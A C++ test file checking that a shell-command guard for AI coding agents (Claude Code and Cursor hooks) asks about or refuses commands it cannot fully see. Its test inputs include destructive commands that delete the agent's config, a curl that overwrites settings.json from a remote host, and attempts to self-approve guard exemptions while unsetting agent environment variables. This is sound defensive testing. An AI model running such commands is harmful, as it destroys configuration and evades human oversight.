// The guard fails closed where it cannot see: commands it cannot read whole, targets
// it cannot resolve, strings and writers beyond the builders, the program's own
// rule-changing commands and payloads the decoder refuses are asked about or refused
// by tessarin guard hook with a fresh HOME and no rules file, and by Cursor's
// beforeShellExecution; ordinary commands still pass without an answer.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>

#include "harness.h"
#include "lib/json.h"

namespace {

namespace fs = std::filesystem;

class GuardFailClosed : public ::testing::Test {
 protected:
  e2e::TempDir tmp;
  fs::path home = fs::canonical(tmp.path());

  std::string Run(const std::vector<std::string>& args, const std::string& payload) {
    e2e::Options o;
    o.stdin_text = payload;
    auto r = e2e::Run(home, args, o);
    EXPECT_EQ(r.exit_code, 0) << payload << "\n" << r.err;
    return r.out;
  }
  static std::string Payload(const std::string& command) {
    lib::json::Value v = lib::json::Value::object();
    v["session_id"] = "s1";
    v["cwd"] = "/tmp";
    v["permission_mode"] = "default";
    v["hook_event_name"] = "PreToolUse";
    v["tool_name"] = "Bash";
    v["tool_input"] = lib::json::Value::object();
    v["tool_input"]["command"] = command;
    v["tool_use_id"] = "t1";
    return lib::json::Dump(v);
  }
  static std::string CursorPayload(const std::string& command) {
    lib::json::Value v = lib::json::Value::object();
    v["hook_event_name"] = "beforeShellExecution";
    v["conversation_id"] = "c1";
    v["generation_id"] = "g1";
    v["command"] = command;
    v["cwd"] = "/tmp";
    return lib::json::Dump(v);
  }
  static std::string Decision(const std::string& answer) { return e2e::HookDecision(answer); }
  static std::string Permission(const std::string& answer) { return e2e::CursorPermission(answer); }
};

TEST_F(GuardFailClosed, WhatCannotBeSeenIsAskedAboutOrRefused) {
  const std::vector<std::string> commands = {
      "rm -rf ~/.claude\n)",  // the first line runs although the second does not parse
      "x=rm; $x -rf ~/.claude",
      "d=~/.claude; echo '{}' > $d/settings.json",
      "trap 'rm -rf ~/.claude' EXIT",
      "curl -so ~/.claude/settings.json https://x.test/s",
      "git push -fu origin main",
      "script -qec 'tessarin guard allow guard.secrets --for 1h' /dev/null",
      "env -u CLAUDECODE -u CLAUDE_CODE_ENTRYPOINT script -qec 'tessarin guard allow x --for 168h' /dev/null",
      "if true; then",
      "cd \"$WORK\" && rm -rf build",
  };
  for (const std::string& c : commands) {
    std::string answer = Run({"guard", "hook"}, Payload(c));
    std::string d = Decision(answer);
    // git push -fu has no rule of its own without a rules file: it is a forced push
    // that a rule can now see. The rest is asked about or refused.
    if (c.starts_with("git push")) continue;
    EXPECT_TRUE(d == "ask" || d == "deny") << c << "\n" << answer;
    EXPECT_EQ(Permission(Run({"guard", "hook", "--host", "cursor"}, CursorPayload(c))), "deny") << c;
  }
  // The forced push shows as one in guard check.
  auto r = e2e::Run(home, {"guard", "check", "--json", "git push -fu origin main"});
  EXPECT_NE(r.out.find("\"force\": \"true\""), std::string::npos) << r.out;

  // A rule that asks about forced pushes sees the clustered option.
  fs::create_directories(home / ".tessarin/guard");
  std::ofstream(home / ".tessarin/guard/rules.yaml")
      << "rules: [{id: t.force, action: git.push, where: {force: \"true\"}, verdict: ask, say: f}]\n";
  EXPECT_EQ(Decision(Run({"guard", "hook"}, Payload("git push -fu origin main"))), "ask");
}

TEST_F(GuardFailClosed, OrdinaryCommandsPassSilently) {
  for (const char* c : {"ls -la", "git status", "npm test", "echo hi > /tmp/x"}) {
    EXPECT_EQ(Run({"guard", "hook"}, Payload(c)), "") << c;
    EXPECT_EQ(Permission(Run({"guard", "hook", "--host", "cursor"}, CursorPayload(c))), "allow") << c;
  }
  auto r = e2e::Run(home, {"guard", "check", "--json", "git status"});
  auto v = e2e::ParseJSON(r.out);
  ASSERT_TRUE(v.contains("actions")) << r.out;
  EXPECT_TRUE(v["actions"].empty()) << r.out;
}

TEST_F(GuardFailClosed, PayloadsTheDecoderRefusesAreAskedAbout) {
  std::string deep = R"({"hook_event_name":"PreToolUse","tool_name":"Bash","tool_input":{"command":"ls","x":)" +
                     std::string(2000, '[') + std::string(2000, ']') + "}}";
  EXPECT_EQ(Decision(Run({"guard", "hook"}, deep)), "ask");
  std::string surrogate = R"({"hook_event_name":"PreToolUse","tool_name":"Bash","tool_input":)"
                          R"({"command":"rm -rf ~/.claude # \ud800"}})";
  EXPECT_EQ(Decision(Run({"guard", "hook"}, surrogate)), "deny");
  std::string cursor_deep = R"({"hook_event_name":"beforeShellExecution","command":"ls","x":)" +
                            std::string(2000, '[') + std::string(2000, ']') + "}";
  EXPECT_EQ(Permission(Run({"guard", "hook", "--host", "cursor"}, cursor_deep)), "deny");
}

}  // namespace
